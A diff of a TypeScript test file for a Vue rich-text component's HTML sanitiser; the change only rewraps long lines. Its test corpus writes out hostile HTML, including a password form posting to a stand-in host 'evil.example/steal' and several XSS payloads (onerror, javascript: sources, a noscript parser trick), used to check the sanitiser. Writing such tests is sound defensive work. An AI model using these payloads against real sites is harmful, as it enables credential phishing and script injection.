@@ -42,10 +42,18 @@ describe('sanitising server HTML', () => {
 
 // What hostile server HTML comes to: the text stays, nothing that acts survives.
 const CORPUS: [string, string, string][] = [
-  ['a form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>', '登录'],
+  [
+    'a form posting elsewhere',
+    '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
+    '登录',
+  ],
   ['a form without action', '<form><input name="q"><input type="submit"></form>说明', '说明'],
   ['a button outside a form', '<button formaction="https://evil.example" onclick="x()">领取</button>', '领取'],
-  ['selects and text areas', '<select name="s"><option>A</option></select><textarea>B</textarea><datalist><option>C</option></datalist>', 'ABC'],
+  [
+    'selects and text areas',
+    '<select name="s"><option>A</option></select><textarea>B</textarea><datalist><option>C</option></datalist>',
+    'ABC',
+  ],
   ['fieldsets and outputs', '<fieldset><legend>L</legend><output>O</output></fieldset>', 'LO'],
   ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">正文', '正文'],
   ['a frame with srcdoc', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>正文', '正文'],
@@ -57,11 +65,19 @@ const CORPUS: [string, string, string][] = [
   ['a base address', '<base href="https://evil.example/">b', 'b'],
   ['a style sheet', '<style>*{display:none}</style>可见', '可见'],
   ['a link element', '<link rel="stylesheet" href="https://evil.example/x.css">k', 'k'],
-  ['event handlers in any case', '<div onclick="x()" ONMOUSEOVER="y()" onfocus="z()" autofocus contenteditable>t</div>', '<div>t</div>'],
+  [
+    'event handlers in any case',
+    '<div onclick="x()" ONMOUSEOVER="y()" onfocus="z()" autofocus contenteditable>t</div>',
+    '<div>t</div>',
+  ],
   ['a javascript: picture', '<img src="javascript:alert(1)">', '<img>'],
   ['noscript trickery', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ''],
   ['a template', '<template><img src=x onerror=alert(1)></template>t', 't'],
-  ['a ping on a link', '<a href="https://ok.example/" ping="https://evil.example/">p</a>', '<a href="https://ok.example/" target="_blank" rel="noopener noreferrer">p</a>'],
+  [
+    'a ping on a link',
+    '<a href="https://ok.example/" ping="https://evil.example/">p</a>',
+    '<a href="https://ok.example/" target="_blank" rel="noopener noreferrer">p</a>',
+  ],
 ]
 // Every spelling of a script address the parser might still read as one.
 const SCRIPT_HREFS = [
@@ -80,7 +96,8 @@ const SCRIPT_HREFS = [
 ]
 
 describe('the rich-text corpus', () => {
-  const ACTIVE = 'script, form, input, button, select, textarea, option, iframe, frame, object, embed, meta, link, base, style, svg, math, template'
+  const ACTIVE =
+    'script, form, input, button, select, textarea, option, iframe, frame, object, embed, meta, link, base, style, svg, math, template'
 
   function assertInert(clean: string): void {
     const box = document.createElement('div')
@@ -112,7 +129,9 @@ describe('the rich-text corpus', () => {
 describe('a form in a shown message', () => {
   it('leaves no control to type into and nothing that submits', () => {
     const w = mount(RichText, {
-      props: { html: '<p>请重新登录</p><form action="https://evil.example/steal" method="post"><input type="password"><button type="submit">登录</button></form>' },
+      props: {
+        html: '<p>请重新登录</p><form action="https://evil.example/steal" method="post"><input type="password"><button type="submit">登录</button></form>',
+      },
     })
     expect(w.findAll('form, input, button, select, textarea')).toHaveLength(0)
     expect(w.text()).toBe('请重新登录登录')
